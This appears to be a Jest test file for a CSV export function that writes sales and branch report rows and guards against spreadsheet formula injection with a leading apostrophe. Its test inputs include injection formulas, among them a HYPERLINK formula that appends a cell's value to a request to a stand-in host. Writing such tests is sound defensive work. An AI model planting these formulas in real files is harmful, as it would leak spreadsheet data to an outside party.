import type { ReportPayload, ReportType } from '@fieldreport/contract';
import { unparse } from 'papaparse';

import { reportCsvText } from './report-csv';

describe('reportCsvText', () => {
  // Lines are joined by CRLF with none after the last, while a line feed inside a name stays as it
  // is within its quotes. A payload that yields no rows gives the empty string.
  it.each<[string, ReportType, unknown, string]>([
    [
      'visum: code, name, then the counts in the row order, no header',
      'visum',
      [
        {
          sales: { code: 'M01111', name: 'Asep Sunandar' },
          taskRo: 1,
          taskNonRo: 2,
          visitRo: 3,
          visitNonRo: 4,
          orderRo: 5,
          orderNonRo: 6,
        },
        {
          sales: { code: 'M01112', name: 'Euis, "Neng"\nKomariah' },
          taskRo: 1000000,
          taskNonRo: 0,
          visitRo: 0,
          visitNonRo: 0,
          orderRo: 0,
          orderNonRo: 0,
        },
      ],
      'M01111,Asep Sunandar,1,2,3,4,5,6\r\nM01112,"Euis, ""Neng""\nKomariah",1000000,0,0,0,0,0',
    ],
    ['visum without rows', 'visum', [], ''],
    [
      'telesales: branch id (text or number) and name, then the counts',
      'telesales',
      [
        {
          branch: { id: 'B011', name: 'Bandung' },
          teleAssignment: 9,
          teleSuccess: 8,
          teleNotActive: 7,
          teleOrder: 6,
        },
        {
          branch: { id: 12, name: 'Bogor' },
          teleAssignment: 0,
          teleSuccess: 0,
          teleNotActive: 0,
          teleOrder: 0,
        },
      ],
      'B011,Bandung,9,8,7,6\r\n12,Bogor,0,0,0,0',
    ],
    [
      'bpkb: branch id and name, then the counts',
      'bpkb',
      [{ branch: { id: 3, name: 'Kota "Hujan", Bogor' }, rltTake: 5, rltPayment: 4, rltOrder: 3 }],
      '3,"Kota ""Hujan"", Bogor",5,4,3',
    ],
    ['bpkb without rows', 'bpkb', [], ''],
    ['a payload of another type writes no lines', 'telesales', [{ sales: { code: 'M', name: 'A' } }], ''],
    ['"all" has no export', 'all', { visum: [] }, ''],
    ['no payload', 'visum', null, ''],
  ])('%s', (_case, type, payload, text) => {
    // The cast lets cases pass shapes the type forbids, such as a visum-like row under
    // "telesales", which is dropped for lack of a branch.
    expect(reportCsvText(type, payload as ReportPayload)).toBe(text);
  });
});

describe('reportCsvText in a spreadsheet', () => {
  // One row with fixed counts, so the expected lines below all end in `7,0,3,0,1,0` and differ
  // only in the code or name.
  const visum = (code: string, name: string) => [
    { sales: { code, name }, taskRo: 7, taskNonRo: 0, visitRo: 3, visitNonRo: 0, orderRo: 1, orderNonRo: 0 },
  ];

  it.each([
    ['=', '=2+3', "'=2+3"],
    ['+', '+62 812', "'+62 812"],
    ['-', '-1+1', "'-1+1"],
    ['@', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['a tab', '\t=1+1', "'\t=1+1"],
    // The writer quotes a field holding a carriage return, as it does any line break.
    ['a carriage return', '\r=1+1', `"'\r=1+1"`],
  ])('a name that starts with %s gets a leading apostrophe', (_char, name, field) => {
    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
  });

  // Only the very first character decides: a sign later in the name, or after a space, adds no
  // apostrophe. The quotes around ` =1` come from the CSV writer, which quotes a field with a
  // leading space.
  it.each([
    ['a normal name', 'Asep Sunandar', 'Asep Sunandar'],
    ['signs inside a name', 'Dewi = Sari + 2', 'Dewi = Sari + 2'],
    ['a name with a leading space', ' =1', '" =1"'],
  ])('%s is unchanged', (_case, name, field) => {
    expect(reportCsvText('visum', visum('M01111', name))).toBe(`M01111,${field},7,0,3,0,1,0`);
  });

  it("a formula holding a line break gets its apostrophe too, which papaparse's own option misses", () => {
    const name = '=1+2\n=HYPERLINK("http://example.test")';
    expect(reportCsvText('visum', visum('M01111', name))).toBe(
      `M01111,"'=1+2\n=HYPERLINK(""http://example.test"")",7,0,3,0,1,0`,
    );
    // The writer's escapeFormulae tests /^[=+\-@\t\r].*$/, whose `.*$` cannot cross the line break.
    expect(unparse([[name]], { escapeFormulae: true })).toBe(`"=1+2\n=HYPERLINK(""http://example.test"")"`);
  });

  // The apostrophe is added before the writer runs, so it lands inside the quotes; the commas and
  // doubled quotes of the formula then stay within one column.
  it('a link formula stays one quoted text field, apostrophe first', () => {
    const name = '=HYPERLINK("http://example.test/?"&A1,"Klik")';
    expect(reportCsvText('visum', visum('M01111', name))).toBe(
      `M01111,"'=HYPERLINK(""http://example.test/?""&A1,""Klik"")",7,0,3,0,1,0`,
    );
  });

  // The prefix depends on the value's type as well as its first character: the text id `+B1` gets
  // it, the number -4 does not.
  it.each<[string, ReportType, unknown, string]>([
    ['the code of a visum line', 'visum', visum('-M1', 'Asep'), "'-M1,Asep,7,0,3,0,1,0"],
    [
      'a text branch id and a branch name, counts as received',
      'telesales',
      [
        {
          branch: { id: '+B1', name: '@Bogor' },
          teleAssignment: 0,
          teleSuccess: 1000000,
          teleNotActive: 2,
          teleOrder: 3,
        },
      ],
      "'+B1,'@Bogor,0,1000000,2,3",
    ],
    [
      'a numeric branch id is a number, not text',
      'bpkb',
      [{ branch: { id: -4, name: '=1' }, rltTake: 5, rltPayment: 4, rltOrder: 3 }],
      "-4,'=1,5,4,3",
    ],
  ])('%s', (_case, type, payload, text) => {
    expect(reportCsvText(type, payload as ReportPayload)).toBe(text);
  });
});
